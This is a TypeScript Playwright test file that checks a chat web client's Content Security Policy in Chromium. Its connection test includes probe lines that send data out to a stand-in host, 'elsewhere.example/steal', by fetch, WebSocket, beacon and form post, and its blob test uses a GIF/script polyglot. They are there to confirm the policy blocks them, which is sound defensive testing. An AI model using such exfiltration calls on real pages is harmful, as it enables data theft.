// The page's policy in real Chromium, as the local server sends it with the page under
// /webclient: blob addresses never run as scripts, connections and forms go nowhere but the
// page's own origin and its chat server, and the audio processors load as the interface's file.
import { after, afterEach, before, beforeEach, describe, it } from "node:test";
import assert from "node:assert/strict";
import { mkdirSync, writeFileSync } from "node:fs";
import { join, resolve } from "node:path";
import { build } from "esbuild";
import type { Browser, Page } from "playwright-core";
import type { LocalServer } from "../../server/app.ts";
import { workletFiles } from "../../scripts/worklet-plugin.ts";
import { launchBrowser } from "../helpers/browser.ts";
import { startLocalServer } from "../helpers/server.ts";
import { tempDir } from "../helpers/tmp.ts";

/** An interface folder holding a bare page and the real audio processors, as the build writes them. */
async function interfaceFolder(t: { after(fn: () => void): void }): Promise<string> {
  const dir = tempDir(t);
  mkdirSync(join(dir, "app"), { recursive: true });
  const files = ["probe.js"];
  // The engine's own import, bundled as the build bundles it; the worklet is written beside.
  await build({
    stdin: {
      contents: 'import address from "worklet:./processors.worklet.ts"; import { openLightbox } from "../overlays/lightbox.ts"; Object.assign(globalThis, { processorsAddress: address, openLightbox });',
      resolveDir: resolve(import.meta.dirname, "../../ui/app/modules/audio"),
    },
    bundle: true,
    format: "esm",
    outfile: join(dir, "app/probe.js"),
    plugins: [workletFiles({ emit: (name, text) => void (files.push(name), writeFileSync(join(dir, "app", name), text)) })],
    logLevel: "warning",
  });
  writeFileSync(join(dir, "app.html"), `<!doctype html><html><head><script type="module" src="/webclient/app/{{VERSION}}/probe.js"></script></head><body data-ws-host="{{WS_HOST}}" data-ws-port="{{WS_PORT}}"></body></html>`);
  writeFileSync(join(dir, "manifest.json"), JSON.stringify({ files }));
  return dir;
}

describe("the page's policy in Chromium", () => {
  let browser: Browser;
  let server: LocalServer;
  let page: Page;
  const hooks: Array<() => void | Promise<void>> = [];
  before(async () => {
    const t = { after: (fn: () => void | Promise<void>) => void hooks.push(fn) };
    server = await startLocalServer(t, { uiDir: await interfaceFolder(t) });
    browser = await launchBrowser();
  });
  // Each test on a page of its own, recording every refusal the policy makes, by directive.
  beforeEach(async () => {
    page = await (await browser.newContext({ ignoreHTTPSErrors: true })).newPage();
    await page.goto(`${server.url}/webclient`);
    await page.waitForFunction(() => typeof (globalThis as { processorsAddress?: string }).processorsAddress === "string");
    await page.evaluate(() => {
      const w = window as unknown as { violations: string[] };
      w.violations = [];
      document.addEventListener("securitypolicyviolation", (e) => w.violations.push(e.effectiveDirective));
    });
  });
  afterEach(() => page.context().close());
  after(async () => {
    await browser?.close();
    for (const fn of hooks.reverse()) await fn();
  });

  const violations = (): Promise<string[]> => page.evaluate(() => (window as unknown as { violations: string[] }).violations.splice(0));

  it("runs no blob address as a script, whatever its type", async () => {
    for (const type of ["", "text/javascript", "image/gif"]) {
      const ran = await page.evaluate(async (type) => {
        const w = window as unknown as { ran?: boolean };
        delete w.ran;
        // A picture's first bytes that are also a script: "GIF89a=1" is an assignment.
        const url = URL.createObjectURL(new Blob(["GIF89a=1; window.ran = true;"], { type }));
        const script = document.createElement("script");
        script.src = url;
        await new Promise<void>((done) => {
          script.onload = script.onerror = () => done();
          document.head.append(script);
        });
        return w.ran === true;
      }, type);
      assert.equal(ran, false, `a blob of type "${type}" ran`);
      assert.ok((await violations()).includes("script-src-elem"), `the policy refused the blob of type "${type}"`);
    }
    const worklet = await page.evaluate(async () => {
      const url = URL.createObjectURL(new Blob(["registerProcessor('x', class extends AudioWorkletProcessor { process() { return true; } });"], { type: "text/javascript" }));
      try {
        await new AudioContext().audioWorklet.addModule(url);
        return "loaded";
      } catch {
        return "refused";
      }
    });
    assert.equal(worklet, "refused");
  });

  it("loads the audio processors from the page's own origin", async () => {
    const made = await page.evaluate(async () => {
      const address = (globalThis as unknown as { processorsAddress: string }).processorsAddress;
      const ctx = new AudioContext({ sampleRate: 48000 });
      await ctx.audioWorklet.addModule(address);
      const node = new AudioWorkletNode(ctx, "tavlin-playback", { numberOfInputs: 0, numberOfOutputs: 1, outputChannelCount: [1] });
      await ctx.close();
      return [new URL(address).origin === location.origin, node instanceof AudioWorkletNode];
    });
    assert.deepEqual(made, [true, true]);
    assert.deepEqual(await violations(), []);
  });

  it("connects to its own origin and its chat server only, and sends no form anywhere", async () => {
    const own = await page.evaluate(async () => {
      const ws = new WebSocket(`wss://${document.body.dataset.wsHost}:${document.body.dataset.wsPort}/webclient/ws`);
      const opened = await new Promise<boolean>((done) => {
        ws.onopen = () => done(true);
        ws.onerror = () => done(false);
      });
      ws.close();
      const res = await fetch("/webclient/session", { method: "POST" });
      return [opened, res.status > 0];
    });
    assert.deepEqual(own, [true, true]);
    assert.deepEqual(await violations(), []);

    const tries: Array<[string, string, string]> = [
      ["a fetch to another site", "fetch('https://elsewhere.example/steal').catch(() => {})", "connect-src"],
      ["a socket to another server", "new WebSocket('wss://elsewhere.example:4000/webclient/ws')", "connect-src"],
      ["a beacon to another site", "navigator.sendBeacon('https://elsewhere.example/b', 'x')", "connect-src"],
      ["a form sent to another site", "Object.assign(document.body.appendChild(document.createElement('form')), { method: 'post', action: 'https://elsewhere.example/f' }).submit()", "form-action"],
    ];
    for (const [what, code, directive] of tries) {
      await page.evaluate(`try { ${code} } catch {}`);
      const seen = await page.waitForFunction((d) => (window as unknown as { violations: string[] }).violations.includes(d), directive).then(() => violations());
      assert.ok(seen.includes(directive), what);
    }
  });

  it("opens a picture sent in chat (a data address) from the viewer in a window of its own", async () => {
    const png = "data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==";
    await page.evaluate((src) => void (globalThis as unknown as { openLightbox(src: string, name: string): unknown }).openLightbox(src, "cat.png"), png);
    const box = page.getByRole("dialog", { name: "cat.png" });
    const [opened] = await Promise.all([page.context().waitForEvent("page"), box.getByRole("button", { name: "Open in browser" }).click()]);
    await opened.waitForLoadState();
    assert.match(opened.url(), /^blob:/);
    assert.equal(await opened.evaluate(() => document.querySelector("img")?.naturalWidth), 1);
    await opened.close();
    assert.deepEqual(await violations(), []);
  });
});
